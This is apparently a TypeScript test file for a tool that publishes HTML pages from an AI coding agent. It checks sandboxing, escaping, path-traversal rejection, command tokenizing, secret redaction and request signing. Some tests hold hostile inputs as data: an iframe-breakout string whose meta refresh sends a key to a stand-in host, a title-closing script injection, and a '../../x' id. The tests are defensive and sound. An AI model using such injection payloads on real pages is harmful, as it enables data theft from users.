import { createHmac } from 'node:crypto';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { fileURLToPath } from 'node:url';
import { hasBrowser } from '@tarn-code/testkit/browser/installBrowser';
import { startBrowser } from '@tarn-code/testkit/browser/startBrowser';
import { afterEach, beforeEach, expect, test, vi } from 'vitest';
import { Config } from '../../../config/config.ts';
import type { ConfigParameters } from '../../../config/parameters.ts';
import { ArtifactTool } from './artifactTool.ts';
import { kelvoCredentialsFromEnv, signKelvoPut } from './kelvoSignature.ts';
import { wrapArtifactHtml } from './pageWrapper.ts';
import { LocalPublisher, normalizeKeyPrefix, tokenizeCommand } from './publishers.ts';

let folder: string;
beforeEach(() => {
  folder = mkdtempSync(join(tmpdir(), 'tarn-pages-'));
  vi.stubEnv('TARN_HOME', folder);
});
afterEach(() => {
  vi.unstubAllEnvs();
  rmSync(folder, { recursive: true, force: true });
});

const publish = (parameters: ConfigParameters, args: object = {}) =>
  new ArtifactTool(new Config(parameters))
    .build({ title: 'Tides & <waves>', html: '<h1>Hi</h1>', ...args })
    .execute(new AbortController().signal);

test('a page published again keeps its address', async () => {
  const first = await publish({});
  const [artifact] = first.artifacts ?? [];
  const { url, managedId: id } = artifact as unknown as { url: string; managedId: string };
  expect(id).toMatch(/^tides-waves-[0-9a-f]{8}$/);
  expect(artifact).toMatchObject({ kind: 'html', storage: 'published' });
  const again = await publish({}, { id, html: '<p>New</p>' });
  expect(again.llmContent).toContain(url);
  const page = readFileSync(fileURLToPath(url), 'utf8');
  expect(page).toContain('<p>New</p>');
  expect(page).toContain('<title>Tides &amp; &lt;waves&gt;</title>');
});

test('a page on this machine can not leave the frame that keeps it from sending anything', async () => {
  const html = '"></iframe><meta http-equiv="refresh" content="0;url=https://a.example/?key">';
  const { artifacts: [artifact] = [] } = await publish({}, { html });
  const page = readFileSync(fileURLToPath(String(Object(artifact).url)), 'utf8');
  const [, inner] =
    /<body>\n<iframe sandbox="allow-scripts" style="[^"]*" srcdoc="([^"]*)"><\/iframe>\n<\/body>/.exec(
      page,
    ) ?? [];
  expect(inner).toContain(html.replaceAll('"', '&quot;'));
});

// On a busy machine the browser alone takes half a minute to start.
const WITH_BROWSER = { timeout: 150_000 };

test.skipIf(!hasBrowser)(
  'a page on this machine works, and can call no server',
  WITH_BROWSER,
  async () => {
    const child = '<iframe srcdoc="<script>new RTCPeerConnection()</script>"></iframe>';
    const html = `${child}<div><template shadowrootmode="closed">${child}</template></div>
    <button onclick="document.body.insertAdjacentHTML('beforeend', '<p>' + typeof RTCPeerConnection)"></button>
    <script>
      document.querySelector('button').click();
      document.body.insertAdjacentHTML('beforeend', unescape('${escape(child)}'));
    </script>`;
    const { artifacts: [artifact] = [] } = await publish({}, { html });
    const browser = await startBrowser();
    try {
      const page = await browser.newPage();
      await page.goto(String(Object(artifact).url));
      const frames = page.frames();
      expect(frames).toHaveLength(2);
      const text = await frames[1]?.evaluate('document.querySelector("p").textContent');
      expect(text).toBe('undefined');
    } finally {
      await browser.close();
    }
  },
);

test('no id leads out of the folder, and a page that can not be written leaves the old one', async () => {
  expect(() => publish({}, { id: '../../x' })).toThrow();
  const publisher = new LocalPublisher(join(folder, 'pages'));
  const { filePath = '' } = await publisher.publish({ id: 'a', html: 'old' });
  writeFileSync(join(folder, 'pages', 'b'), '');
  await expect(publisher.publish({ id: 'b', html: 'new' })).rejects.toThrow();
  expect(readFileSync(filePath, 'utf8')).toBe('old');
});

test('a title can not end its element', () => {
  expect(wrapArtifactHtml('', '</title><script>')).not.toContain('</title><script>');
});

test.each([
  [`upload --name "my page.html" 'x y'`, ['upload', '--name', 'my page.html', 'x y']],
  ['a""b', ['ab']],
  ['""', ['']],
  [' \t', []],
])('%j', (command, words) => expect(tokenizeCommand(command)).toEqual(words));

test('an open quote and a bad prefix are told', () => {
  expect(() => tokenizeCommand('say "hi')).toThrow('Unterminated quote in uploadCommand.');
  expect(normalizeKeyPrefix('//team/pages//', 'host')).toBe('team/pages');
  expect(normalizeKeyPrefix('', 'host')).toBe('artifacts');
  expect(() => normalizeKeyPrefix('/', 'kelvo')).toThrow(
    'artifact.kelvo.keyPrefix must not be empty or "/" after stripping slashes.',
  );
  expect(() => normalizeKeyPrefix('a b', 'host')).toThrow(
    'artifact.host.keyPrefix must not contain #, ?, %, or whitespace.',
  );
});

test('the upload command gets the page, and no address is claimed when it fails', async () => {
  const script = join(folder, 'upload.mjs');
  writeFileSync(
    script,
    `import { copyFileSync } from 'node:fs';
const [file, key, target] = process.argv.slice(2);
if (target === 'fail') { console.error('disk quota; secret ' + process.env.TARN_DAEMON_TOKEN); process.exit(3); }
copyFileSync(file, target);`,
  );
  vi.stubEnv('TARN_DAEMON_TOKEN', 'daemon-secret');
  const copy = join(folder, 'copy.html');
  const host = (target: string): ConfigParameters => ({
    artifactPublisherKind: 'host',
    artifactPublisherHostConfig: {
      uploadCommand: `"${process.execPath}" "${script}" {file} {key} "${target}"`,
      urlTemplate: 'https://pages.example/{key}',
    },
  });
  const done = await publish(host(copy), { id: 'tide' });
  expect(done.llmContent).toContain('URL: https://pages.example/artifacts/tide.html');
  expect(readFileSync(copy, 'utf8')).toContain('<h1>Hi</h1>');
  const failed = await publish(host('fail'));
  expect(failed.error?.message).toBe(
    'The page was not published. The upload command failed: disk quota; secret undefined',
  );
  expect(failed.llmContent).not.toContain('https://');
  const unset = await publish({ artifactPublisherKind: 'host' });
  expect(unset.error?.message).toContain('artifact.host.uploadCommand is missing');
});

test('a bucket can check what it gets', async () => {
  vi.stubEnv('KELVO_ACCESS_KEY_ID', 'id');
  vi.stubEnv('KELVO_ACCESS_KEY_SECRET', '');
  vi.stubEnv('OSTREL_CLOUD_ACCESS_KEY_SECRET', 'secret');
  vi.stubEnv('KELVO_SESSION_TOKEN', 'token');
  const seen: Array<{ isSigned: boolean; url: string | undefined }> = [];
  const server = createServer((request, response) => {
    const { headers, url } = request;
    const text = `PUT\n${headers['content-md5']}\n${headers['content-type']}\n${headers.date}\nx-kelvo-object-acl:${headers['x-kelvo-object-acl']}\nx-kelvo-security-token:token\n${url}`;
    const signature = createHmac('sha1', 'secret').update(text).digest('base64');
    seen.push({ isSigned: headers.authorization === `KELVO id:${signature}`, url });
    response.end();
  }).listen(0, '127.0.0.1');
  await new Promise(resolve => server.once('listening', resolve));
  const endpoint = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  const artifactPublisherKelvoConfig = { bucket: 'pages', endpoint };
  await publish({ artifactPublisherKind: 'kelvo', artifactPublisherKelvoConfig }, { id: 'tide' });
  server.close();
  expect(seen).toEqual([{ isSigned: true, url: '/pages/artifacts/tide.html' }]);
});

test('without further headers the signed text ends with the place', () => {
  const credentials = kelvoCredentialsFromEnv({
    KELVO_ACCESS_KEY_ID: 'id',
    OSTREL_CLOUD_ACCESS_KEY_SECRET: 's',
  });
  expect(kelvoCredentialsFromEnv({ KELVO_ACCESS_KEY_ID: 'id' })).toBeUndefined();
  const { authorization, headers } = signKelvoPut({
    bucket: 'b',
    key: 'k',
    contentMd5: 'm',
    contentType: 't',
    date: 'd',
    credentials: credentials ?? { accessKeyId: '', accessKeySecret: '' },
  });
  const signature = createHmac('sha1', 's').update('PUT\nm\nt\nd\n/b/k').digest('base64');
  expect(authorization).toBe(`KELVO id:${signature}`);
  expect(headers).toEqual({});
});
